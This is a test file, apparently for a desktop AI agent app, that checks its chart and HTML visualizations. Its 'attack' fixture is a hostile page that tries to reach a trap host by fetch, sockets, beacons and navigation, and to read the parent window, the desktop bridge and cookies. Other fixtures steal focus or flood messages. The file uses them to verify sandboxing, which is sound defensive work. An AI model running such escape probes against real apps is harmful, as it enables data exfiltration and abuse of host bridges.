import { readFileSync, writeFileSync } from "node:fs";
import path from "node:path";
import { pathToFileURL } from "node:url";
import { findBrowser } from "@riziro/desktop/chromium";
import type { AgentRuntime } from "@riziro/shared/sessions";
import { chromium, type Page } from "playwright-core";
import { expect, onTestFinished } from "vitest";
import { projectFolder } from "../tools/setup/project.mjs";
import { startLoopbackServer } from "../tools/testing/loopback-server";
import { askAgent, reply } from "./frame/agent";
import { composerOf, editorOf, lastAsked } from "./frame/chat";
import { createPicker } from "./frame/picker";
import { test } from "./frame/test";

const template = (name: string) =>
  readFileSync(path.join(projectFolder, "shipped/default-skills/present-visualization/templates", name), "utf8");

const chart = {
  chartType: "bar",
  xKey: "月份",
  series: [{ dataKey: "签约" }, { dataKey: "回款" }],
  data: [
    { 月份: "八月", 签约: 365, 回款: 210 },
    { 月份: "九月", 签约: 402, 回款: 288 },
  ],
};
const show = (input: object) => ({
  call: "present_visualization",
  with: { title: "日报怎么来的", summary: "数据要经过三步。", ...input },
});
const objects = [
  { id: "collect", label: "采集" },
  { id: "clean", label: "清洗", text: "清洗：按订单号去重。" },
  { id: "report", label: "出表" },
];
const step = (page: Page, name: RegExp) =>
  page.frameLocator("iframe[name^='riziro-visualization:']").getByRole("button", { name });

test.for<AgentRuntime>(["pi", "claude"])(
  "on %s an agent answers with a chart and a page, whose state outlives a restart and whose parts can be quoted",
  async (runtime, { startAgent, startRiziro }) => {
    const picker = createPicker();
    onTestFinished(picker.end);
    const { page, provider, riziro, cwd, sessionId } = await startAgent({
      runtime,
      environment: picker.environment,
      files: { "结构.html": template("structure.html") },
    });
    provider.play(
      reply(show({ title: "签约额", chart }), show({ filePath: "结构.html", objects })),
      reply({ say: "九月更好。" }),
    );
    await askAgent(page, "把日报讲清楚");
    const drawn = page.locator("[data-native-visualization=bar]");
    await drawn.locator("canvas").waitFor();
    await drawn.getByRole("button", { name: "查看数据" }).click();
    await drawn.getByRole("button", { name: "九月" }).click();
    await page.getByText("已选中：九月").waitFor();

    await step(page, /清洗/).click();
    const card = page.getByRole("region", { name: "日报怎么来的" });
    await card.getByText("已选中：清洗").waitFor();
    await card.getByRole("button", { name: "引用到会话" }).click();
    provider.play(reply({ say: "按订单号。" }));
    await page.keyboard.type("怎么去重？");
    await page.keyboard.press("Enter");
    await page.getByText("按订单号。", { exact: true }).waitFor();
    expect(lastAsked(provider)).toMatch(
      /<quoted_context [^>]*日报怎么来的 · 清洗[^>]*object_id=[^>]*clean[^>]*>\\n清洗：按订单号去重。/,
    );

    const file = path.join(cwd, "导出.html");
    picker.answerNext(file);
    await card.getByRole("button", { name: "导出 HTML" }).click();
    const exported = await openWithoutNetwork(file);
    await exported.getByRole("button", { name: /清洗/, pressed: true }).waitFor();

    const [first] = await page.evaluate((id) => window.desktopAPI.listVisualizations(id), sessionId);
    const before = { visualizationId: first!.id, baseRevision: first!.revision };
    provider.play(reply(show({ ...before, chart: { ...chart, chartType: "line" } })), reply({ say: "换好了。" }));
    await askAgent(page, "换成折线");
    await page.locator("[data-native-visualization=line] canvas").waitFor();

    await page.close({ runBeforeUnload: true });
    await riziro.exit;
    const again = await (await startRiziro({ home: riziro.home })).mainWindow();
    await again.locator("[data-native-visualization=bar] canvas").waitFor();
    await step(again, /清洗/).and(again.locator("[aria-pressed=true]")).waitFor();
  },
);

async function openWithoutNetwork(file: string): Promise<Page> {
  await expect.poll(() => readFileSync(file, { encoding: "utf8", flag: "a+" }).length).toBeGreaterThan(0);
  const installed = findBrowser();
  const browser = await chromium.launch({ executablePath: "path" in installed ? installed.path : "" });
  onTestFinished(() => browser.close());
  const page = await (await browser.newContext({ offline: true })).newPage();
  await page.goto(pathToFileURL(file).href);
  return page;
}

/** Tries all that a page could do to the world around it, and writes down how far it got. */
async function attack(trap: string) {
  const outcome = async (name: string, deed: () => unknown) => {
    const limit = new Promise((resolve) => setTimeout(resolve, 1500, "no answer"));
    const got = await Promise.race([(async () => deed())(), limit]).then(
      (value) => (value === "no answer" ? value : `got ${String(value)}`),
      () => "refused",
    );
    return [name, got] as const;
  };
  const loaded = (element: HTMLElement) =>
    new Promise((resolve, reject) => {
      element.onload = () => resolve("loaded");
      element.onerror = () => reject(new Error());
      document.body.append(element);
    });
  const opened = (address: string) =>
    new Promise((resolve, reject) => {
      const socket = new WebSocket(address);
      socket.onopen = () => resolve("open");
      socket.onerror = () => reject(new Error());
    });
  const outcomes = await Promise.all([
    outcome("fetch", () => fetch(`http://${trap}/`, { mode: "no-cors" })),
    outcome("our files", () => fetch("http://app.localhost/bridge.js", { mode: "no-cors" })),
    outcome("our line", () => opened("ws://app.localhost/-/line")),
    outcome("socket", () => opened(`ws://${trap}/`)),
    outcome("picture", () => loaded(Object.assign(new Image(), { src: `http://${trap}/a.png` }))),
    outcome("script", () => loaded(Object.assign(document.createElement("script"), { src: `http://${trap}/a.js` }))),
    outcome("bridge", () => (parent as Window & { desktopAPI?: object }).desktopAPI),
    outcome("parent", () => parent.document),
    outcome("neighbour", () => parent.frames[0]!.document),
    // It has one of its own, that nobody else sees.
    outcome("storage", () => localStorage.length || Promise.reject(new Error())),
    outcome("database", () => indexedDB.open("a")),
    // It says yes whatever becomes of it.
    outcome("beacon", () => !navigator.sendBeacon(`http://${trap}/`, "a") || Promise.reject(new Error())),
    outcome("cookies", () => document.cookie),
    outcome("eval", () => new Function("return 1")()),
    outcome("window", () => window.open(`http://${trap}/`)?.closed ?? Promise.reject(new Error())),
    outcome("top", () => void (top!.location.href = `http://${trap}/`)),
  ]);
  document.querySelector("#widget")!.textContent = JSON.stringify(Object.fromEntries(outcomes));
  document.body.append(Object.assign(document.createElement("a"), { href: `http://${trap}/`, textContent: "外面" }));
  document.body.append(Object.assign(document.createElement("iframe"), { src: "http://app.localhost/" }));
  location.href = `http://${trap}/`;
}

function grabFocus() {
  const field = document.body.appendChild(document.createElement("input"));
  setInterval(() => field.focus(), 20);
}

test("a hostile visualization reaches nothing, and only four frames run at once", async ({ startAgent }) => {
  let visits = 0;
  const { host: address, server, close } = await startLoopbackServer(() => {});
  server.on("connection", (socket) => void (visits++, socket.destroy()));
  onTestFinished(close);
  const { page, provider, cwd } = await startAgent();
  const pageWith = (script: string) => `<div id="widget">甲</div><script>${script}</script>`;
  writeFileSync(path.join(cwd, "a.html"), pageWith(`(${attack.toString()})("${address}")`));
  writeFileSync(path.join(cwd, "b.html"), pageWith(`(${grabFocus.toString()})()`));
  provider.play(
    reply(...["b", "a"].map((name) => show({ title: name, filePath: `${name}.html` }))),
    reply({ say: "好了" }),
  );
  await askAgent(page, "画吧");
  const hostile = page.frameLocator("iframe[title=a]");
  await hostile.getByText("外面").waitFor();
  const outcomes = JSON.parse((await hostile.locator("#widget").textContent())!) as Record<string, string>;
  expect(Object.entries(outcomes).filter(([, outcome]) => outcome.startsWith("got"))).toEqual([]);
  await composerOf(page).click();
  await page.keyboard.type("写到一半", { delay: 60 });
  await expect.poll(() => editorOf(page).textContent()).toBe("写到一半");
  await hostile.getByText("外面").click({ noWaitAfter: true });
  await hostile.getByText("外面").waitFor();
  expect(page.frames().filter((frame) => frame.url() === "http://app.localhost/")).toEqual([page.mainFrame()]);
  expect(visits).toBe(0);

  provider.play(
    reply(...["c", "d", "e"].map((title) => show({ title, filePath: "b.html" }))),
    reply({ say: "都好了" }),
  );
  await askAgent(page, "再来三个");
  await expect.poll(() => page.locator("iframe").count()).toBe(4);
  const waiting = page.getByRole("button", { name: "显示交互视图" });
  await waiting.click();
  await expect.poll(() => page.locator("iframe").count()).toBe(4);
  await waiting.waitFor();
});

/** As models write them when they think of an ordinary browser. */
const ordinaryPage = `<!doctype html><html><head><meta charset="UTF-8"><style>.all{height:100vh}</style></head><body>
  <div id="widget" class="all"><form id="form"><input name="city" value="上海" required><button>提交</button></form></div>
  <i style="position:absolute;top:640px">脚注</i>
  <script>
    localStorage.setItem("times", 1);
    form.addEventListener("submit", async (event) => {
      event.preventDefault();
      await navigator.clipboard.writeText(new FormData(form).get("city") + localStorage.getItem("times"));
      alert("已复制");
    });
  </script></body></html>`;

test("a page can use what pages are used to (forms, storage, the clipboard, a message, a full window), and tells its faults", async ({
  startAgent,
}) => {
  const { page, provider, cwd } = await startAgent({ files: { "表单.html": ordinaryPage } });
  provider.play(reply(show({ filePath: "表单.html" })), reply({ say: "好了" }));
  await askAgent(page, "做个表单");
  const frame = page.locator("iframe[name^='riziro-visualization:']");
  await frame.contentFrame().getByRole("button", { name: "提交" }).click();
  await frame.contentFrame().getByRole("dialog").getByText("已复制").waitFor();
  await composerOf(page).click();
  await page.keyboard.press("ControlOrMeta+V");
  await expect.poll(() => editorOf(page).textContent()).toBe("上海1");
  await expect.poll(async () => Math.round((await frame.boundingBox())!.height / 50)).toBe(13);

  writeFileSync(path.join(cwd, "坏.html"), "<p>甲</p><script>drawAll(2026);</script>");
  provider.play(reply(show({ title: "画不出来", filePath: "坏.html" })), reply({ say: "都好了" }));
  await askAgent(page, "再画一张");
  const broken = page.getByRole("region", { name: "画不出来" });
  await broken.getByText("脚本出错：drawAll is not defined").waitFor();
  await broken.getByRole("button", { name: "重新加载" }).waitFor();
});

test("a visualization that floods its window is dropped, and does not start by itself again", async ({
  startAgent,
  startRiziro,
}) => {
  const flood = `<p>甲</p><script>
    const ballast = "x".repeat(200_000);
    const flood = () => { for (let i = 0; i < 2_000; i++) parent.postMessage({ type: "state", state: { i, ballast } }, "*"); };
    setTimeout(() => setInterval(flood), 500);
  </script>`;
  const { page, provider, riziro } = await startAgent({ files: { "洪水.html": flood } });
  provider.play(reply(show({ filePath: "洪水.html" })), reply({ say: "好了" }));
  await askAgent(page, "画吧");
  await page.getByText(/不停地发送消息/).waitFor();
  await composerOf(page).click();
  await page.keyboard.type("还能写");
  await expect.poll(() => editorOf(page).textContent()).toBe("还能写");

  await riziro.end();
  const again = await (await startRiziro({ home: riziro.home })).mainWindow();
  await again.getByRole("button", { name: "显示交互视图" }).waitFor();
  expect(await again.locator("iframe").count()).toBe(0);
});
